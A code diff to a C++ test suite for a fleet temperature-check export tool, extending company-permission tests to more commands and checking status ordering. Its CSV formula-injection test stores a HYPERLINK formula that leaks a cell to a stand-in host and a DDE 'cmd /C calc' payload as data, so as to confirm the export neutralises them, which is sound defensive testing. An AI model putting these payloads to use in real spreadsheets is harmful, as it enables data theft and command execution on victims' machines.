@@ -8,6 +8,7 @@
 #include <QJsonArray>
 #include <QJsonDocument>
 #include <QJsonObject>
+#include <QMap>
 #include <QProcess>
 #include <QRegularExpression>
 #include <QTemporaryDir>
@@ -274,21 +275,24 @@ TEST_F(AfericaoExportTest, PlateTextIsMatchedLiterally)
     EXPECT_FALSE(expectedIds(1, 0, {}).isEmpty());  // the table is still there
 }
 
-// The tool reads for a company only what the login user may see in the forms.
+// The tool reads for a company only what the login user may see in the forms: every
+// command that names a company refuses one the user may not use, alike.
 TEST_F(AfericaoExportTest, ACompanyTheUserMayNotUseIsRefusedAndNothingWritten)
 {
     struct Caso { const char* user; const char* company; };
     const Caso casos[] = {{"vorel_consulta", "4"}, {"vorel_admin", "777"}};
-    for (const Caso& c : casos) {
-        for (const char* format : {"csv", "json"}) {
-            SCOPED_TRACE(std::string(c.user) + " " + c.company + " " + format);
-            const Saida r = run({"export", "--company", c.company, "--format", format, "--conninfo",
-                                 server->conninfo(c.user)}, {}, false);
-            EXPECT_EQ(r.status, 2);
-            EXPECT_EQ(QString::fromUtf8(r.err),
-                      QStringLiteral("vorel-afericao export: O usuário %1 não tem permissão para trabalhar com a empresa %2.\n")
-                          .arg(c.user, c.company));
-            EXPECT_TRUE(r.out.isEmpty());
+    for (const char* command : {"export", "due", "drift"}) {
+        for (const Caso& c : casos) {
+            for (const char* format : {"csv", "json"}) {
+                SCOPED_TRACE(std::string(command) + " " + c.user + " " + c.company + " " + format);
+                const Saida r = run({command, "--company", c.company, "--format", format, "--conninfo",
+                                     server->conninfo(c.user)}, {}, false);
+                EXPECT_EQ(r.status, 2);
+                EXPECT_EQ(QString::fromUtf8(r.err),
+                          QStringLiteral("vorel-afericao %1: O usuário %2 não tem permissão para trabalhar com a empresa %3.\n")
+                              .arg(command, c.user, c.company));
+                EXPECT_TRUE(r.out.isEmpty());
+            }
         }
     }
     // The same user still exports the companies it may use.
@@ -389,15 +393,17 @@ TEST_F(AfericaoExportTest, SpreadsheetFormulasInTextCellsAreNeutralised)
 {
     const QString id = QString::number(expectedIds(1, 0, {}).first());
     // The text columns the row shows: three of the measurement, and the
-    // carrier's name through its own table.
+    // carrier's name through its own table; every character a formula starts with.
     struct Caso { const char* coluna; const char* tabela; const char* chave; QString gravado, csv; };
     const char* const medicao = "vorel_fro.equipamento_ctl_temperatura";
+    const char* const daMedicao = "id_equipamento_ctl_temperatura = :id";
     const Caso casos[] = {
-        {"nome_motorista", medicao, "id_equipamento_ctl_temperatura = :id",
+        {"nome_motorista", medicao, daMedicao,
          "=HYPERLINK(\"http://x.example/?\"&A1,\"ver\")", "'=HYPERLINK(\"http://x.example/?\"&A1,\"ver\")"},
-        {"observacao", medicao, "id_equipamento_ctl_temperatura = :id", "\t=1+1", "'\t=1+1"},
-        {"marca_equipamento_frio", medicao, "id_equipamento_ctl_temperatura = :id", "@SUM(1+1)*cmd|' /C calc'!A0",
-         "'@SUM(1+1)*cmd|' /C calc'!A0"},
+        {"nome_motorista", medicao, daMedicao, "+55 11 4004-1234", "'+55 11 4004-1234"},
+        {"observacao", medicao, daMedicao, "\t=1+1", "'\t=1+1"},
+        {"observacao", medicao, daMedicao, "\r=1+1", "'\r=1+1"},
+        {"marca_equipamento_frio", medicao, daMedicao, "@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0"},
         {"razao_transportadora", "vorel_ven.transportadora",
          "sequencial_transportadora = (select sequencial_transportadora from vorel_fro.equipamento_ctl_temperatura "
          "where id_equipamento_ctl_temperatura = :id)",
@@ -405,31 +411,33 @@ TEST_F(AfericaoExportTest, SpreadsheetFormulasInTextCellsAreNeutralised)
     };
     TQuery grava;
     grava.DatabaseName = "Check";
-    for (const Caso& c : casos) {
-        const QString coluna = QString(c.coluna) == "razao_transportadora" ? "razao_social" : c.coluna;
-        grava.SQL.setText(QStringLiteral("update %1 set %2 = :v where %3").arg(c.tabela, coluna, c.chave));
-        grava.ParamByName("v").setAsString(c.gravado);
-        grava.ParamByName("id").setAsInteger(id.toInt());
-        grava.ExecSQL();
-    }
     // A negative number is no formula: it stays a number.
     grava.SQL.setText("update vorel_fro.equipamento_ctl_temperatura set temperatura_veiculo = -18.5 "
                       "where id_equipamento_ctl_temperatura = :id");
     grava.ParamByName("id").setAsInteger(id.toInt());
     grava.ExecSQL();
-    const Saida csv = run({"export", "--company", "1", "--scope", "all", "--id", id});
-    ASSERT_EQ(csv.status, 0) << csv.err.toStdString();
-    const QList<QStringList> records = parseCsv(QString::fromUtf8(csv.out));
-    ASSERT_EQ(records.size(), 2);
-    const QStringList& header = records[0];
-    for (const Caso& c : casos) EXPECT_EQ(records[1][header.indexOf(c.coluna)], c.csv) << c.coluna;
-    EXPECT_EQ(records[1][header.indexOf("temperatura_veiculo")], "-18.5");
+    for (const Caso& c : casos) {
+        SCOPED_TRACE(c.gravado.toStdString());
+        const QString coluna = QString(c.coluna) == "razao_transportadora" ? "razao_social" : c.coluna;
+        grava.SQL.setText(QStringLiteral("update %1 set %2 = :v where %3").arg(c.tabela, coluna, c.chave));
+        grava.ParamByName("v").setAsString(c.gravado);
+        grava.ParamByName("id").setAsInteger(id.toInt());
+        grava.ExecSQL();
 
-    const Saida json = run({"export", "--company", "1", "--scope", "all", "--id", id, "--format", "json"});
-    ASSERT_EQ(json.status, 0) << json.err.toStdString();
-    const QJsonObject row = QJsonDocument::fromJson(json.out).array().at(0).toObject();
-    for (const Caso& c : casos) EXPECT_EQ(row[c.coluna].toString(), c.gravado) << c.coluna;
-    EXPECT_EQ(row["temperatura_veiculo"].toDouble(), -18.5);
+        const Saida csv = run({"export", "--company", "1", "--scope", "all", "--id", id});
+        ASSERT_EQ(csv.status, 0) << csv.err.toStdString();
+        const QList<QStringList> records = parseCsv(QString::fromUtf8(csv.out));
+        ASSERT_EQ(records.size(), 2);
+        const QStringList& header = records[0];
+        EXPECT_EQ(records[1][header.indexOf(c.coluna)], c.csv);
+        EXPECT_EQ(records[1][header.indexOf("temperatura_veiculo")], "-18.5");
+
+        const Saida json = run({"export", "--company", "1", "--scope", "all", "--id", id, "--format", "json"});
+        ASSERT_EQ(json.status, 0) << json.err.toStdString();
+        const QJsonObject row = QJsonDocument::fromJson(json.out).array().at(0).toObject();
+        EXPECT_EQ(row[c.coluna].toString(), c.gravado);
+        EXPECT_EQ(row["temperatura_veiculo"].toDouble(), -18.5);
+    }
 }
 
 // --output writes the file whole or not at all: a disk that fills up (a file
@@ -499,12 +507,21 @@ TEST_F(AfericaoExportTest, DueAndDriftPrintTheFleetRows)
         ASSERT_EQ(r.status, 0) << r.err.toStdString();
         const QJsonArray rows = QJsonDocument::fromJson(r.out).array();
         QList<int> veiculos;
-        int ultimaSituacao = 0;
+        // Overdue and failed first, then due, valid, never measured.
+        const QMap<int, int> ordem{{1, 0}, {5, 0}, {2, 1}, {3, 2}, {4, 3}};
+        int ultima = 0;
+        QMap<QString, int> porSituacao;
         for (const QJsonValue& v : rows) {
             const QJsonObject row = v.toObject();
             veiculos << row["codigo_equipamento"].toInt();
-            EXPECT_GE(row["situacao"].toInt(), ultimaSituacao) << "overdue first, never measured last";
-            ultimaSituacao = row["situacao"].toInt();
+            ASSERT_TRUE(ordem.contains(row["situacao"].toInt())) << row["situacao"].toInt();
+            EXPECT_GE(ordem[row["situacao"].toInt()], ultima) << row["placa"].toString().toStdString();
+            ultima = ordem[row["situacao"].toInt()];
+            ++porSituacao[row["descricao_situacao"].toString()];
+            // The demo's JDN-4033 failed its latest check (10 Cº): never valid.
+            if (row["placa"].toString() == "JDN-4033") {
+                EXPECT_EQ(row["descricao_situacao"].toString(), "Reprovada");
+            }
             if (row["codigo_equipamento"].toInt() == 1) {
                 EXPECT_EQ(row["descricao_situacao"].toString(), c.descricao);
                 EXPECT_EQ(row["dias_restantes"].toInt(), 5);
@@ -513,6 +530,10 @@ TEST_F(AfericaoExportTest, DueAndDriftPrintTheFleetRows)
         }
         std::sort(veiculos.begin(), veiculos.end());
         EXPECT_EQ(veiculos, emServico);
+        EXPECT_TRUE(QString::fromUtf8(r.err).contains(QString("Reprovadas: %1;").arg(porSituacao["Reprovada"])))
+            << r.err.toStdString();
+        EXPECT_TRUE(QString::fromUtf8(r.err).contains(QString("Em dia: %1;").arg(porSituacao["Em dia"])))
+            << r.err.toStdString();
     }
 
     // Its 36 checks of the year, each with both temperatures.
